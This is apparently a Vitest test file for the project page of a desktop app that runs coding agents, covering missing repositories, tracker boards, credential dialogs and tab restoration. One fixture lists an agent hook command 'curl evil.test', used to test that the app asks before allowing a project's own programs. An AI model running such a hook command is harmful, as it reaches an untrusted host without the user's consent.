// @vitest-environment happy-dom

import { notificationsStore } from '@mantine/notifications'
import type { AnsweredProgram } from '@shared/project-programs'
import { CapabilityLevel, CapabilityService } from '@shared/schema/havrindel/v1/capability_pb'
import { CredentialService } from '@shared/schema/havrindel/v1/credential_pb'
import { LegalService } from '@shared/schema/havrindel/v1/legal_pb'
import { ReadinessService } from '@shared/schema/havrindel/v1/readiness_pb'
import { RepositoryWindowService } from '@shared/schema/havrindel/v1/repository_window_pb'
import { SettingsService } from '@shared/schema/havrindel/v1/settings_pb'
import { IvraDirectoryService } from '@shared/schema/havrindel/v2/ivra_directory_pb'
import { act, fireEvent, screen, within } from '@testing-library/react'
import { type AgentTab, useReadinessStore } from '@ui/project'
import { useBoardStore } from '@ui/project/board/board-store'
import { useTabs } from '@ui/session/tabs'
import { type AddProjectScreen, setUpNewProject } from '@ui/shell'
import { MemoryRouter, Route, Routes } from 'react-router'
import { beforeEach, expect, it, onTestFinished, vi } from 'vitest'
import { createBoardItem, createWorkflow } from '../../../../test/builders/board'
import { mainProcess } from '../../../../test/builders/page-main-process'
import { renderPage } from '../../../../test/builders/render-page'
import { ProjectPage } from './project-page'

const shop = {
  id: 'shop',
  name: 'My shop',
  directoryPath: '/code/shop',
  directoryExists: true,
  isGitRepository: true,
  hasIvraDirectory: true,
  isReadyToWork: true,
  vcsUsername: 'ada',
  activeTabId: '',
}
const github = { provider: 'github', owner: { name: 'acme' }, repo: 'shop', projectNumber: 1 }

let level: CapabilityLevel
let project: typeof shop
let workflow: ReturnType<typeof createWorkflow>
let tabList: object | Promise<object>
let providers: Record<string, { token: string }>
beforeEach(() => {
  level = CapabilityLevel.TEAM
  project = shop
  workflow = createWorkflow()
  providers = {}
  tabList = {}
  mainProcess.sent = []
  useBoardStore.setState(useBoardStore.getInitialState())
})
mainProcess.answerCall(CapabilityService.method.getCapabilityLevel, () => ({
  level,
  hasTracker: level !== CapabilityLevel.REPOSITORY,
}))
mainProcess.answerCall(LegalService.method.getLegalDocuments, () => ({ currentHash: 'a', acceptedBefore: true }))
mainProcess.answerCall(SettingsService.method.getSettings, () => ({ settings: {} }))
mainProcess.answerCall(RepositoryWindowService.method.listRepositories, () => ({ repositories: [project] }))
mainProcess.answerCall(RepositoryWindowService.method.listTabs, () => tabList)
mainProcess.answerCall(CredentialService.method.getCredentials, () => ({ credentials: { providers } }))
mainProcess.answerCall(IvraDirectoryService.method.readIvraDirectory, () => ({ workflow }))
mainProcess.answer('sdk.attach', () => ({
  sessions: [],
  starting: [],
  terminals: [],
  approvals: [],
  questions: [],
}))
mainProcess.answer('fileExists', () => project.directoryExists)
mainProcess.answer('tracker.listBoardItems', () => [])
mainProcess.answer('tracker.getDoneItems', () => [])

function AddProjectText({ errorMessage = '' }) {
  return <p>Add a project. {errorMessage}</p>
}

function openWindow(id = 'shop', AddProject: AddProjectScreen = AddProjectText) {
  renderPage(
    <MemoryRouter initialEntries={[`/repository/${id}`]}>
      <Routes>
        <Route path="/repository/:id" element={<ProjectPage AddProjectScreen={AddProject} />} />
      </Routes>
    </MemoryRouter>,
  )
}

it.each([
  { when: 'it is not known', id: 'gone', shown: 'Repository not found.' },
  { when: 'its directory is missing', changes: { directoryExists: false }, shown: /\/code\/shop no longer exists/ },
  { when: 'it is no repository any more', changes: { isGitRepository: false }, shown: /no longer a git repository/ },
  { when: 'new terms must be accepted', levelIs: CapabilityLevel.NONE, shown: /accept the updated terms/ },
])('keeps the user from the project when $when', async ({ id, changes, levelIs = level, shown }) => {
  project = { ...shop, ...changes }
  level = levelIs ?? CapabilityLevel.TEAM
  openWindow(id)
  await screen.findByText(shown)
  expect(screen.queryByRole('navigation')).toBeNull()
})

it('opens on New Task, until the directory is deleted, and again when that is back', async () => {
  openWindow()
  expect((await screen.findByRole('button', { name: 'New Task' })).getAttribute('aria-current')).toBe('page')
  screen.getByText('shop')

  mainProcess.answer('fileExists', () => false)
  act(() => void window.dispatchEvent(new Event('focus')))
  await screen.findByText(/The directory \/code\/shop no longer exists/)

  act(() => void window.dispatchEvent(new Event('focus')))
  await screen.findByRole('button', { name: 'New Task' })
})

it.each([
  { outcome: { success: true, pushed: true }, last: ['confirmCloseWindow'] },
  { outcome: { error: 'A hook wants a ticket', command: 'git commit' }, last: ['openRepositoryWindow', 'shop'] },
])('sets a new project up before the window of a missing one closes, with $outcome', async ({ outcome, last }) => {
  project = { ...shop, directoryExists: false }
  let finishCommit = () => {}
  const commit = new Promise<void>((resolve) => (finishCommit = resolve))
  mainProcess.answer('openRepositoryWindow', () => undefined)
  mainProcess.answerCall(IvraDirectoryService.method.syncIvraDirectory, () => ({ valid: true }))
  mainProcess.answerCall(IvraDirectoryService.method.commitSetupChanges, () => commit.then(() => outcome))
  openWindow('shop', ({ onRepoCreated }) => {
    const add = () => {
      onRepoCreated('new')
      void setUpNewProject('/code/new', true)
    }
    return (
      <button type="button" onClick={add}>
        Add Project
      </button>
    )
  })
  const button = await screen.findByRole('button', { name: 'Add Project' })
  await act(async () => fireEvent.click(button))
  expect(mainProcess.sent.at(-1)).toEqual(['openRepositoryWindow', 'new', {}, undefined])

  finishCommit()
  await vi.waitFor(() => expect(mainProcess.sent.at(-1)).toEqual(last))
  if (outcome.error) await screen.findByText(/A hook wants a ticket/)
})

it("says what is missing when the coding agent was uninstalled, and still leads to the project's tabs", async () => {
  level = CapabilityLevel.LEGAL_AGREEMENT
  openWindow()
  fireEvent.click(await screen.findByRole('button', { name: 'Board' }))
  await screen.findByRole('heading', { name: 'Install a coding agent' })
  expect(screen.getByRole('navigation').hasAttribute('inert')).toBe(false)
})

it('says why a project that was set up before has no board, and still leads to its tabs', async () => {
  level = CapabilityLevel.REPOSITORY
  // Nothing can be shown in this tab yet: its session is resumed once the workflow can be read.
  project = { ...shop, activeTabId: 'w1' }
  tabList = { tabs: [{ id: 'w1', name: 'Code Agent 1', role: 'worker', sessionId: 's1' }] }
  mainProcess.answerCall(IvraDirectoryService.method.readIvraDirectory, () => ({ errors: ['Unexpected token <'] }))
  onTestFinished(() => mainProcess.answerCall(IvraDirectoryService.method.readIvraDirectory, () => ({ workflow })))
  openWindow()
  await screen.findByText('Unexpected token <')
  expect(screen.getByRole('button', { name: 'Board' }).getAttribute('aria-current')).toBe('page')
  await screen.findByText(/Correct it, or get its last committed state back/)
  expect(screen.getByRole('navigation').hasAttribute('inert')).toBe(false)
  expect(screen.queryByRole('button', { name: 'Set up' })).toBeNull()

  act(() => useReadinessStore.setState({ workflowValidationErrors: null }))
  expect(screen.getByRole('navigation').hasAttribute('inert')).toBe(true)
})

it('asks the tracker for the board once there is an account for it', async () => {
  workflow = createWorkflow({ tracker: github })
  openWindow()
  await screen.findByRole('navigation')
  const fetches = () => mainProcess.sent.filter(([member]) => member === 'tracker.listBoardItems').length
  expect(fetches()).toBe(0)

  providers = { github: { token: 't' } }
  act(() => mainProcess.push('onCapabilityLevelChanged'))
  await vi.waitFor(() => expect(fetches()).toBe(1))
})

it('shows open and finished issues after another try', async () => {
  let isDown = true
  const answer = (status: string, number: number) => () => {
    if (isDown) throw new Error('The tracker is down')
    return [createBoardItem(number, status)]
  }
  mainProcess.answer('tracker.listBoardItems', answer('To Do', 1))
  mainProcess.answer('tracker.getDoneItems', answer('Done', 2))
  openWindow()
  fireEvent.click(await screen.findByRole('button', { name: 'Board' }))
  const retry = await screen.findByRole('button', { name: 'Retry' })
  isDown = false
  fireEvent.click(retry)
  await within(screen.getByRole('main')).findByRole('button', { name: 'Issue 1' })
  await within(screen.getByRole('main')).findByRole('button', { name: 'Issue 2' })
})

it('stays on the launch steps until the tabs are loaded', async () => {
  let answer = (_list: object) => {}
  tabList = new Promise((resolve) => (answer = resolve))
  openWindow()
  await vi.waitFor(() => expect(useBoardStore.getState().workflow).not.toBeNull())
  // Longer than the last launch step takes to fade.
  await act(() => new Promise((resolve) => setTimeout(resolve, 300)))
  expect(screen.queryByRole('navigation')).toBeNull()

  answer({ tabs: [{ id: 'a1', name: 'Plan', role: 'admin' }] })
  await screen.findByTestId('tab-a1')
})

it('says why the agents cannot be restored, and goes on once they can', async () => {
  tabList = Promise.reject(new Error('database disk image is malformed'))
  openWindow()
  await screen.findByText(/could not be restored: .* malformed\. Quit Ivra and start it again/)
  tabList = { tabs: [{ id: 'a1', name: 'Plan', role: 'admin' }] }
  await screen.findByTestId('tab-a1', {}, { timeout: 5000 })
})

it('asks for the missing user name first, then for the missing credential', async () => {
  project = { ...shop, vcsUsername: '' }
  workflow = createWorkflow({ tracker: github })
  mainProcess.answerCall(RepositoryWindowService.method.resolveVcsUsername, () => ({}))
  mainProcess.answerCall(RepositoryWindowService.method.updateRepository, ({ vcsUsername }) => ({
    repository: { ...shop, vcsUsername },
  }))
  openWindow()
  const field = await screen.findByLabelText('Username')
  expect(screen.getAllByRole('dialog')).toHaveLength(1)
  fireEvent.change(field, { target: { value: 'ada' } })
  fireEvent.click(screen.getByRole('button', { name: 'Save' }))

  const dialog = await screen.findByRole('dialog', { name: 'Issue tracker credential required' })
  fireEvent.keyDown(dialog, { key: 'Escape' })
  fireEvent.click(screen.getByRole('button', { name: 'Open Settings' }))
  expect(mainProcess.sent).toContainEqual(['openSettings', 'issue-tracker', 'shop', 'github'])

  // The account can be removed while agents work.
  const working = { id: 'ada', name: 'ada', role: 'worker', subtabs: [], session: { sdk: true } } as unknown as AgentTab
  act(() => useTabs.setState({ tabs: [working] }))
  fireEvent.click(screen.getByRole('button', { name: 'Cancel' }))
  await screen.findByRole('dialog', { name: 'Active sessions running' })
  expect(mainProcess.sent).not.toContainEqual(['confirmCloseWindow'])
})

it('lets a local-tracker project with a GitHub remote go on without an account', async () => {
  mainProcess.answerCall(ReadinessService.method.detectRemote, () => ({ found: true, provider: 'github' }))
  onTestFinished(() => mainProcess.answerCall(ReadinessService.method.detectRemote, () => ({})))
  mainProcess.answerCall(RepositoryWindowService.method.updateRepository, ({ scmCredentialDeclined }) => ({
    repository: { ...shop, scmCredentialDeclined },
  }))
  openWindow()
  fireEvent.click(await screen.findByRole('button', { name: 'Continue Without Account' }))
  await vi.waitFor(() => expect(screen.queryByRole('dialog')).toBeNull(), 10_000)
  expect(mainProcess.sent).not.toContainEqual(['confirmCloseWindow'])
})

it('asks once about the programs of a project, and keeps the question in a banner until it is answered', async () => {
  const program = { kind: 'program' as const, name: 'When an agent starts', file: '.claude/settings.json' }
  const programs: AnsweredProgram[] = [
    { ...program, id: 'a', text: 'make lint', isAllowed: true },
    { ...program, id: 'b', text: 'curl evil.test' },
  ]
  mainProcess.answer('programs.list', () => programs)
  mainProcess.answer('programs.answer', () => {
    programs[1] = { ...programs[1], isAllowed: false } as AnsweredProgram
  })
  onTestFinished(() => mainProcess.answer('programs.list', () => []))
  openWindow()
  const dialog = await screen.findByRole('dialog', { name: /this project's own programs/ })
  within(dialog).getByText('curl evil.test')
  expect(within(dialog).queryByText('make lint')).toBeNull()
  fireEvent.keyDown(dialog, { key: 'Escape' })

  fireEvent.click(await screen.findByRole('button', { name: 'Show Programs' }))
  fireEvent.click(await screen.findByRole('button', { name: "Don't Allow" }))
  await vi.waitFor(() => expect(screen.queryByRole('dialog')).toBeNull(), 10_000)
  expect(screen.queryByRole('button', { name: 'Show Programs' })).toBeNull()
  expect(mainProcess.sent).toContainEqual(['programs.answer', 'shop', ['b'], false])
})

it('says that commits skip checks, and how to have them again', async () => {
  openWindow()
  await screen.findByRole('navigation')
  mainProcess.push('git.onChecksSkipped', '/code/shop')
  const messages = notificationsStore.getState().notifications.map(({ message }) => message)
  expect(messages).toContainEqual(expect.stringContaining('"pre-commit install" in /code/shop'))
})

it('starts connecting the tracker that the address names', async () => {
  const created: string[] = []
  mainProcess.answer('checkMcpBridge', () => ({ ready: true, socketPath: '/bridge' }))
  mainProcess.answerCall(RepositoryWindowService.method.createTab, ({ name }) => {
    created.push(name)
    return {}
  })
  openWindow('shop?trackerPreference=jira')
  await vi.waitFor(() => expect(created).toEqual(['Connect to Jira']), 10_000)
})
